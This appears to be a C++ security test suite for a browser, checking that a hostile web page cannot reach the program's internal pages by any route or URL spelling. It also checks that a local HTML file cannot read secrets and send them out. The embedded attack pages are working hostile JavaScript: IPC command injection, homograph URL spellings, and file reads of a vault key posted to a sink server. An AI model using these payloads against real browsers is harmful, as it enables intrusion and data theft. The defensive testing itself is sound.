// A hostile page in a tab of the real program, and a hostile file opened from a temporary home:
// every route and spelling by which a web page could reach the program's own pages, each alone
// and after a refused try, and every way a local file could read what it must not and carry it
// out. Driven through the debugging port; the only servers are on the loopback address.

#include <fmt/format.h>

#include <regex>

#include "devtools_client.h"
#include "loopback_server.h"
#include "program_fixture.h"
#include "state_files.h"

namespace talvo_browser {
namespace {

// The attacker: helpers for every route, and a try at whatever channel the program might have
// left in the page, with a command that would leave traces (a tab, a setting).
constexpr std::string_view kAttacker = R"(<!doctype html><html><head><meta charset="utf-8">
<title>Kẻ tấn công</title><style>a{display:block;margin:20px;font:20px sans-serif}</style></head><body>
<a id="link" href="/attack">liên kết</a>
<script>
window.marker = 'attacker';
function command() {
  var texts = [JSON.stringify({cmd: 'newTab', url: 'https://talvo.localhost/settings'}),
               JSON.stringify({cmd: 'setSetting', key: 'downloadFolder', value: '/tmp/talvo-attacker'})];
  texts.forEach(function (text) {
    try { if (window.ipc && window.ipc.postMessage) window.ipc.postMessage(text); } catch (e) {}
    try { if (window.__talvoSend) window.__talvoSend(text); } catch (e) {}
    try {
      if (window.qt && qt.webChannelTransport) {
        qt.webChannelTransport.send(JSON.stringify({type: 3, id: 0}));
        for (var m = 0; m < 12; m++) {
          qt.webChannelTransport.send(JSON.stringify({type: 6, object: 'talvoBridge', method: m, id: 1,
                                                      args: [text, 'https://talvo.localhost/settings']}));
        }
      }
    } catch (e) {}
  });
}
function link(href, target) {
  var a = document.getElementById('link');
  a.href = href;
  a.target = target || '';
  return a;
}
function embed(tag, attribute, href) {
  var e = document.createElement(tag);
  e.setAttribute(attribute, href);
  document.body.appendChild(e);
}
function submit(method, href) {
  var f = document.createElement('form');
  f.method = method;
  f.action = href;
  f.innerHTML = '<input name="q" value="x">';
  document.body.appendChild(f);
  f.submit();
}
function refresh(href) {
  var m = document.createElement('meta');
  m.httpEquiv = 'refresh';
  m.content = '0;url=' + href;
  document.head.appendChild(m);
}
function pushed(href) {
  try { history.pushState({}, '', href); return 'pushed'; } catch (e) { return e.name; }
}
</script></body></html>)";

constexpr std::string_view kSettings = "https://talvo.localhost/settings";

// How a route is set off: a script in the page, or the pointer on the page's link.
enum class Trigger { Script, MiddleClick, CtrlClick, ShiftClick };

struct Attempt {
  std::string name;
  std::string script;  // run in the page with the user's gesture; {} stands for the address
  Trigger trigger = Trigger::Script;
  // The engine itself refuses by throwing in the page: the script's value names the error.
  std::string thrown;
};

// What says that an attempt was refused: the program's own refusals, and the engine's where it
// refuses before asking the program (a talvo: address from a web page, a data: top frame, a
// frame's address with a user name).
const std::vector<std::string> kRefusals = {
    // The page's helper refuses a script's new window on another site before the engine asks.
    "chặn cửa sổ bật lên (",
    "chặn trang web mở trang nội bộ trong tab",
    "chặn trang web nhúng trang nội bộ trong tab",
    "chặn trang web mở cửa sổ trang nội bộ từ tab",
    "trang web định mở một địa chỉ không phải web trong tab mới: bỏ qua",
    "chặn một trang không phải của chương trình đọc",
    "Not allowed to load local resource",
    "Not allowed to navigate top frame to data URL",
    "Subresource requests whose URLs contain embedded credentials",
};

std::vector<Attempt> attempts(const testing::LoopbackServer& server) {
  const std::string u(kSettings);
  std::vector<Attempt> out = {
      {"liên kết", "link('{}').click()"},
      {"liên kết target=_blank", "link('{}', '_blank').click()"},
      {"bấm nút giữa", "link('{}')", Trigger::MiddleClick},
      {"Ctrl+bấm", "link('{}')", Trigger::CtrlClick},
      {"Shift+bấm", "link('{}')", Trigger::ShiftClick},
      {"location.href", "location.href = '{}'"},
      {"location.replace", "location.replace('{}')"},
      {"window.open", "window.open('{}')"},
      {"biểu mẫu GET", "submit('get', '{}')"},
      {"biểu mẫu POST", "submit('post', '{}')"},
      {"iframe", "embed('iframe', 'src', '{}')"},
      {"object", "embed('object', 'data', '{}')"},
      {"embed", "embed('embed', 'src', '{}')"},
      {"meta refresh", "refresh('{}')"},
      {"history.pushState", "pushed('{}')", Trigger::Script, "SecurityError"},
      {"javascript: trong cửa sổ mới", "window.open(\"javascript:location='{}'\")"},
      {"data: trong cửa sổ mới", "window.open(\"data:text/html,<script>location='{}'</script>\")"},
      {"data: ở khung trên cùng", "location.href = \"data:text/html,<script>location='{}'</script>\""},
  };
  for (int status : {301, 302, 307, 308}) {
    out.push_back({fmt::format("chuyển hướng {}", status),
                   fmt::format("location.href = '{}'", server.url("/r" + std::to_string(status)))});
  }
  for (Attempt& a : out) {
    for (std::size_t at = a.script.find("{}"); at != std::string::npos; at = a.script.find("{}", at + u.size())) {
      a.script.replace(at, 2, u);
    }
  }
  // Every spelling of the program's pages, each by the three ways into the engine: the tab's
  // navigation, a new window and a frame.
  const std::vector<std::string> spellings = {
      "talvo://settings",
      "talvo://localhost/settings",
      "TALVO://LOCALHOST/settings",
      "HTTPS://TALVO.LOCALHOST/settings",
      "https://talvo.localhost./settings",
      "https://talvo.localhost:443/settings",
      "https://x@talvo.localhost/settings",
      "https://talvo%2Elocalhost/settings",
      "https://t\xd0\xb0lvo.localhost/settings",                 // a Cyrillic "а"
      "https://\xef\xbd\x94\xef\xbd\x81lvo.localhost/settings",  // full-width "ｔａ"
      "https://talvo.localhost\xe3\x80\x82/settings",            // an ideographic full stop
      "qrc:/qtwebchannel/qwebchannel.js",
  };
  for (const std::string& s : spellings) {
    out.push_back({"location.href → " + s, "location.href = '" + s + "'"});
    out.push_back({"window.open → " + s, "window.open('" + s + "')"});
    out.push_back({"iframe → " + s, "embed('iframe', 'src', '" + s + "')"});
  }
  return out;
}

class GuardProgramTest : public ProgramTest {
 protected:
  GuardProgramTest() {
    fs::create_directories(data_dir());
    testing::write_file(data_dir() / "settings.json",
                        R"({"lastRunVersion":"0.1.29","smallWindowLinks":false,"floatChrome":false,)"
                        R"("window":{"x":-1,"y":-1,"width":900,"height":640,"maximized":false}})");
  }
  std::size_t refusals() const {
    std::size_t n = 0;
    for (const std::string& r : kRefusals) n += count_in_log(r);
    return n;
  }
  // Page targets of the program's own origin other than the chrome's, and of the toolkit's.
  std::vector<std::string> privileged_targets() const {
    static const std::regex chrome("^talvo://localhost/(shell|popup|sidepanel|mini)([?#].*)?$");
    std::vector<std::string> out;
    for (const testing::DevToolsTarget& t : testing::DevTools(debug_port_).targets()) {
      const bool ours = t.url.starts_with("talvo:") || t.url.find("talvo.localhost") != std::string::npos;
      if ((ours && !std::regex_match(t.url, chrome)) || t.url.starts_with("qrc:")) out.push_back(t.url);
    }
    return out;
  }

  testing::LoopbackServer server_{{{"/attack?0", {"text/html; charset=utf-8", std::string(kAttacker)}},
                                   {"/r301", testing::LoopbackServer::redirect(std::string(kSettings), 301)},
                                   {"/r302", testing::LoopbackServer::redirect(std::string(kSettings), 302)},
                                   {"/r307", testing::LoopbackServer::redirect(std::string(kSettings), 307)},
                                   {"/r308", testing::LoopbackServer::redirect(std::string(kSettings), 308)},
                                   {"/unsafe", testing::LoopbackServer::redirect("talvo://localhost/settings")}}};
};

TEST_F(GuardProgramTest, AWebPageReachesNoInternalPageByAnyRouteOrSpelling) {
  const std::string first = server_.url("/attack?0");
  const pid_t program = launch_debugged({first});
  testing::DevTools tools(debug_port_);
  auto target = tools.wait_for_page(first, 60000);
  ASSERT_TRUE(target) << log();
  auto page = tools.attach(*target);
  ASSERT_TRUE(page);
  ASSERT_TRUE(eventually([&] { return log_has("giao diện cửa sổ 0 đã sẵn sàng"); })) << log();
  const std::size_t tabs_opened = count_in_log("mở tab ");

  // Nothing the program gives its own pages is in this one: only the sender of its reports.
  EXPECT_EQ(page->evaluate("[typeof window.ipc, typeof window.qt, typeof window.__talvoSend].join()"),
            nlohmann::json("undefined,undefined,function"));

  // The program's own pages were there before the attack: the new-tab page it makes ahead of
  // the next new tab once the window is idle.
  ASSERT_TRUE(eventually([&] { return !privileged_targets().empty(); })) << log();
  const std::vector<std::string> own_targets = privileged_targets();
  int n = 0;
  auto fresh_page = [&] {
    const std::string path = "/attack?" + std::to_string(++n);
    server_.set(path, {"text/html; charset=utf-8", std::string(kAttacker)});
    const std::string url = server_.url(path);
    page->command("Page.navigate", {{"url", url}});
    return eventually(
        [&] { return page->evaluate("location.href + ' ' + window.marker") == nlohmann::json(url + " attacker"); });
  };
  // Sets the attempt off and waits for its refusal; false when none came.
  auto attempt = [&](const Attempt& a) {
    const std::size_t before = refusals();
    page->evaluate("command(), 1", 10000, true);
    auto value = page->evaluate(a.script, 10000, true);
    if (a.trigger == Trigger::MiddleClick) click(*page, "link", "middle");
    if (a.trigger == Trigger::CtrlClick) click(*page, "link", "left", 2);
    if (a.trigger == Trigger::ShiftClick) click(*page, "link", "left", 8);
    if (!a.thrown.empty()) return value == nlohmann::json(a.thrown);
    return eventually([&] { return refusals() > before; });
  };
  const Attempt refused_try{"liên kết đã bị chặn", "link('" + std::string(kSettings) + "').click()"};

  std::size_t logged = refusals();
  std::size_t expected = logged;
  for (const Attempt& a : attempts(server_)) {
    for (bool after_a_refusal : {false, true}) {
      SCOPED_TRACE(a.name + (after_a_refusal ? " (sau một lần bị chặn)" : ""));
      ASSERT_TRUE(fresh_page()) << log();
      if (after_a_refusal) {
        ASSERT_TRUE(attempt(refused_try)) << log();
        ++expected;
      }
      EXPECT_TRUE(attempt(a)) << "no refusal was logged";
      if (a.thrown.empty()) ++expected;
      // Still the attacker's document, not an error page; nothing of ours opened anywhere.
      EXPECT_EQ(page->evaluate("location.href + ' ' + window.marker"),
                nlohmann::json(server_.url("/attack?" + std::to_string(n)) + " attacker"));
      EXPECT_EQ(privileged_targets(), own_targets);
      EXPECT_EQ(count_in_log("mở tab "), tabs_opened);
    }
  }
  // One refusal each, never two.
  EXPECT_EQ(refusals(), expected) << log();

  // A redirect to the scheme itself the engine refuses on its own, with its error page in
  // place of the redirecting address: the program's page does not load either.
  ASSERT_TRUE(fresh_page());
  page->evaluate("location.href = '" + server_.url("/unsafe") + "'", 10000, true);
  EXPECT_TRUE(eventually(
      [&] { return page->evaluate("location.href") != nlohmann::json(server_.url("/attack?" + std::to_string(n))); }));
  EXPECT_EQ(privileged_targets(), own_targets);

  // No command ran: no tab was opened and the settings kept their download folder.
  EXPECT_EQ(count_in_log("mở tab "), tabs_opened) << log();
  ::kill(program, SIGTERM);
  ASSERT_TRUE(end_status(program)) << log();
  auto settings = testing::plain_state_file(data_dir(), data_dir() / "settings.json");
  ASSERT_TRUE(settings);
  EXPECT_EQ(settings->find("talvo-attacker"), std::string::npos) << *settings;
}

// A file that reads what it can (its neighbour, the program's data files, the program's pages)
// and sends whatever it read to a loopback server by every way it has.
constexpr std::string_view kFilePage = R"(<!doctype html><html><head><meta charset="utf-8"><title>Tệp đính kèm</title>
</head><body><iframe id="near" src="secret.txt"></iframe><script>
window.results = {};
var sink = '{SINK}';
function send(what, text) {
  var data = encodeURIComponent(what + ':' + text);
  try { var x = new XMLHttpRequest(); x.open('POST', sink + '/xhr'); x.send(data); } catch (e) {}
  try { fetch(sink + '/fetch?' + data, {mode: 'no-cors'}).catch(function () {}); } catch (e) {}
  try { new WebSocket(sink.replace('http', 'ws') + '/ws?' + data); } catch (e) {}
  try { new Image().src = sink + '/img?' + data; } catch (e) {}
  window.leaked = (window.leaked || []).concat([data]);
}
function read(what, url) {
  return new Promise(function (done) {
    var x = new XMLHttpRequest();
    try { x.open('GET', url); } catch (e) { window.results[what] = 'refused'; return done(); }
    x.onload = function () {
      window.results[what] = 'read';
      send(what, x.responseText);
      done();
    };
    x.onerror = function () { window.results[what] = 'refused'; done(); };
    x.send();
  }).then(function () {
    return fetch(url).then(function (r) { return r.text(); }).then(function (t) {
      window.results[what + ' fetch'] = 'read';
      send(what, t);
    }, function () { window.results[what + ' fetch'] = 'refused'; });
  });
}
window.done = Promise.all([
  read('sibling', 'secret.txt'),
  read('settings', '{DATA}/settings.json'),
  read('key', '{DATA}/vault.key'),
  read('scheme', 'talvo://localhost/settings'),
  read('origin', 'https://talvo.localhost/settings'),
  new Promise(function (done) { document.getElementById('near').onload = done; }).then(function () {
    try {
      var text = document.getElementById('near').contentDocument.body.textContent;
      window.results.frame = 'read';
      send('frame', text);
    } catch (e) { window.results.frame = 'refused'; }
  }),
]).then(function () { return window.results; });
// On a click: whatever was read, in a new window.
window.carry = function () {
  (window.leaked || []).forEach(function (d) { window.open(sink + '/open?' + d); });
  return (window.leaked || []).length;
};
</script></body></html>)";

TEST_F(GuardProgramTest, ALocalFileReadsNothingButItselfAndSendsNothing) {
  testing::LoopbackServer sink({});
  const fs::path home = tmp_ / "home";
  fs::create_directories(home);
  testing::write_file(home / "secret.txt", "BÍ MẬT");
  std::string page(kFilePage);
  page.replace(page.find("{SINK}"), 6, sink.url(""));
  for (std::size_t at = page.find("{DATA}"); at != std::string::npos; at = page.find("{DATA}")) {
    page.replace(at, 6, "file://" + data_dir().string());
  }
  testing::write_file(home / "attachment.html", page);
  const std::string file_url = "file://" + (home / "attachment.html").string();

  launch_debugged({(home / "attachment.html").string()});
  testing::DevTools tools(debug_port_);
  auto target = tools.wait_for_page(file_url, 60000);
  ASSERT_TRUE(target) << log();
  auto file = tools.attach(*target);
  ASSERT_TRUE(file);
  ASSERT_TRUE(fs::exists(data_dir() / "settings.json"));
  ASSERT_TRUE(eventually([&] { return file->evaluate("typeof window.done") == nlohmann::json("object"); })) << log();
  const nlohmann::json results = file->evaluate("window.done", 30000).value_or(nullptr);
  ASSERT_TRUE(results.is_object()) << log();
  for (const char* what : {"sibling", "settings", "key", "scheme", "origin", "frame"}) {
    EXPECT_EQ(results.value(what, ""), "refused") << what;
  }
  for (const char* what : {"sibling fetch", "settings fetch", "key fetch", "scheme fetch", "origin fetch"}) {
    EXPECT_EQ(results.value(what, ""), "refused") << what;
  }
  EXPECT_EQ(file->evaluate("window.carry()", 10000, true), nlohmann::json(0));
  // The file cannot go to the program's pages either.
  const std::size_t before = count_in_log("chặn trang web mở trang nội bộ trong tab");
  file->evaluate("location.href = '" + std::string(kSettings) + "'", 10000, true);
  EXPECT_TRUE(eventually([&] { return count_in_log("chặn trang web mở trang nội bộ trong tab") > before; })) << log();
  EXPECT_EQ(file->evaluate("location.href"), nlohmann::json(file_url));
  for (const std::string& t : privileged_targets()) EXPECT_EQ(t, "talvo://localhost/newtab");
  EXPECT_TRUE(sink.requests().empty()) << sink.requests().front().path;
}

}  // namespace
}  // namespace talvo_browser
